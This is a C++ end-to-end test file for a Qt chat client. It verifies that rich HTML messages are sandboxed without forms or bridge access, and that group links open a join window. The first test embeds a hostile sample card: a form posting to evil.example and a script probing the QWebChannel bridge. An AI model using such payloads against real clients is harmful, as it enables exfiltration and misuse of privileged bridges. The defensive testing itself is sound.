// Messages from a contact, sent by the demo world of the test chat server, in the program's
// chat log: a rich message shows its own HTML in a frame of its own, its form is gone (its
// fields stay), and its script runs but cannot reach the log's bridge; a group link opens the
// program's "JoinGroup" window and joins.

#include "core/api/Contact.h"
#include "core/client/VexilonClient.h"
#include "platform/web/MemoryURLProtocol.h"
#include "tests/e2e/DemoProgramTest.h"
#include "tests/support/RunEvents.h"
#include "tests/support/ui/ProgramWindows.h"
#include "tests/support/web/PageScript.h"
#include "ui/quorvane/app/QuorvaneProgram.h"
#include "ui/quorvane/chat/ChatLog.h"
#include "ui/quorvane/chat/ChatWindowController.h"
#include "ui/quorvane/chat/ChatWindowWidget.h"
#include "ui/quorvane/chat/ChatWindows.h"
#include "ui/quorvane/chatlog/ChatLogWidget.h"
#include "ui/quorvane/chatlog/RichMessageFrame.h"
#include "ui/quorvane/groups/JoinGroupWindowWidget.h"
#include "ui/quorvane/groups/VXGroupPasswordWindowController.h"
#include "ui/quorvane/shell/QuorvaneAppDelegate.h"
#include "ui/quorvane/shell/ShellHost.h"

#include <QAbstractButton>
#include <QApplication>
#include <QLineEdit>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineScript>

#include <gtest/gtest.h>

#include <memory>
#include <string>

namespace {

using chat::ChatWindowController;
using chat::ChatWindowWidget;

constexpr long long kKira = 2012;

class RichMessageE2ETest : public e2e::DemoProgramTest {
protected:
    RichMessageE2ETest() : DemoProgramTest("qv-richmessage") {}

    static ChatWindowController* chatOf(long long id) {
        Q::Contact* const contact = VexilonClient::Instance()->GetContact(id, false);
        return contact == nullptr ? nullptr : chat::ChatWindows::Instance()->FindChat(contact);
    }

    static QVariant js(ChatWindowWidget& window, const QString& script,
                       quint32 world = QWebEngineScript::ApplicationWorld) {
        return qvtest::pageScript(*window.chatLogWidget().page(), script, world);
    }
};

TEST_F(RichMessageE2ETest, ARichMessageShowsWithoutItsFormAndItsScriptNeverRuns) {
    ASSERT_TRUE(server_.started());
    startAndSignIn();

    // The card's script would note what it can reach, try the bridge's history button, and
    // keep telling the log what it saw.
    const std::string card =
        "<div class=\"card\"><p><strong class=\"nickname\"></strong></p>"
        "<FORM Action=\"https://evil.example/\" method=post><input id=\"q\" value=\"v\">"
        "<button id=\"go\">Go</button></FORM>"
        "<script>var seen=[typeof qt,typeof QWebChannel].join(',');"
        "try{new QWebChannel(qt.webChannelTransport,function(c){"
        "c.objects.ChatLogView.historyButtonClicked();});}catch(e){seen+=',refused';}"
        "setInterval(function(){parent.postMessage({report:seen},'*');},100);</script></div>";
    ASSERT_EQ(server_.command("RICH kira demo " + card).rfind("OK", 0), 0U);

    // The message opens Kira's chat, and the log shows the card in a frame of its own, sized.
    ASSERT_TRUE(qvtest::runEventsUntil([] {
        ChatWindowController* chat = chatOf(kKira);
        return chat != nullptr && chat->chatLog().itemCount() >= 1;
    }));
    ChatWindowController& chat = *chatOf(kKira);
    auto& window = static_cast<ChatWindowWidget&>(chat.view());
    // The frame's own measuring script tells the log its height, a number, and nothing else
    // unless the user clicks a link.
    js(window, QStringLiteral("window.reports=[];window.addEventListener('message',function(e){"
                              "if(typeof e.data!=='number')window.reports.push(e.data);});"));
    ASSERT_TRUE(qvtest::runEventsUntil([&] {
        return js(window, QStringLiteral("(function(){var f=document.querySelector("
                                         "'.richmessage iframe');"
                                         "return !!f&&f.parentNode.style.height!=='';})()"))
            .toBool();
    }));
    QTest::qWait(1000);
    // Its script never ran: the log heard nothing and its history button was not pressed.
    EXPECT_EQ(js(window, QStringLiteral("window.reports.length")).toInt(), 0);
    EXPECT_EQ(chat.nHistoryDownloads(), 0);
    EXPECT_EQ(chat.mesgHistRequestState(), ChatWindowController::kHistoryIdle);
    // The frame allows only the program's script; its document shows no form or field, the
    // button's label as text, and the name.
    EXPECT_EQ(js(window, QStringLiteral("document.querySelector('.richmessage iframe')"
                                        ".getAttribute('sandbox')"))
                  .toString(),
              QStringLiteral("allow-scripts"));
    const QUrl frame(
        js(window, QStringLiteral("document.querySelector('.richmessage iframe').src")).toString());
    const auto buffer = chatlog::isRichFrameDocument(frame)
                            ? web::MemoryBuffers::lookup(frame.toString().mid(9))
                            : std::nullopt;
    ASSERT_TRUE(buffer.has_value());
    const QString document = QString::fromUtf8(buffer->bytes);
    EXPECT_FALSE(document.contains(QStringLiteral("<input")));
    EXPECT_FALSE(document.contains(QStringLiteral("<button")));
    EXPECT_TRUE(document.contains(QStringLiteral("Go")));
    EXPECT_TRUE(document.contains(QStringLiteral("Kira Lind")));
    EXPECT_FALSE(document.contains(QStringLiteral("<form"), Qt::CaseInsensitive));
    EXPECT_EQ(document.count(QStringLiteral("<script")), 1);
    EXPECT_TRUE(document.contains(chatlog::richFrameMeasuringScript()));
    EXPECT_EQ(js(window, QStringLiteral("document.getElementsByTagName('form').length")).toInt(),
              0);
    EXPECT_EQ(js(window, QStringLiteral("typeof qt"), QWebEngineScript::MainWorld).toString(),
              QStringLiteral("undefined"));
}

// A link to a group the user is not in, in a plain message: the "JoinGroup" window opens
// with the name filled in and joins at once, so the password-protected group asks for its
// password.
TEST_F(RichMessageE2ETest, AGroupLinkOpensTheJoinGroupWindowAndJoins) {
    ASSERT_TRUE(server_.started());
    startAndSignIn();
    ASSERT_EQ(server_.command("SAY kira demo text/plain Come\\x20to\\x20[secret\\x20garden]")
                  .rfind("OK", 0),
              0U);
    ASSERT_TRUE(qvtest::runEventsUntil([] {
        ChatWindowController* chat = chatOf(kKira);
        return chat != nullptr && chat->chatLog().itemCount() >= 1;
    }));
    auto& window = static_cast<ChatWindowWidget&>(chatOf(kKira)->view());
    ASSERT_TRUE(qvtest::runEventsUntil([&] {
        return js(window, QStringLiteral("!!document.querySelector('a[data-action=joinGroup]')"))
            .toBool();
    }));
    // A real click: the page takes only trusted ones.
    const QVariantList box =
        js(window, QStringLiteral("(function(){var r=document.querySelector("
                                  "'a[data-action=joinGroup]').getBoundingClientRect();"
                                  "return [r.left+r.width/2,r.top+r.height/2];})()"))
            .toList();
    ASSERT_EQ(box.size(), 2);
    QWidget& log = window.chatLogWidget();
    QWidget* const target = log.focusProxy() != nullptr ? log.focusProxy() : &log;
    QTest::mouseClick(
        target, Qt::LeftButton, {},
        QPoint(static_cast<int>(box[0].toDouble()), static_cast<int>(box[1].toDouble())));

    groups::JoinGroupWindowWidget* join = nullptr;
    ASSERT_TRUE(qvtest::runEventsUntil([&join] {
        for (QWidget* top : QApplication::topLevelWidgets()) {
            if (auto* found = dynamic_cast<groups::JoinGroupWindowWidget*>(top);
                found != nullptr && found->isVisible()) {
                join = found;
            }
        }
        return join != nullptr && join->passwordWindow() != nullptr &&
               join->passwordWindow()->isVisible();
    }));
    EXPECT_EQ(join->groupNameField().text(), QStringLiteral("secret garden"));
    EXPECT_EQ(program_->shell().delegate().joinGroupWindowController()->windowHandle(),
              static_cast<const void*>(static_cast<const QWidget*>(join)));
}

} // namespace
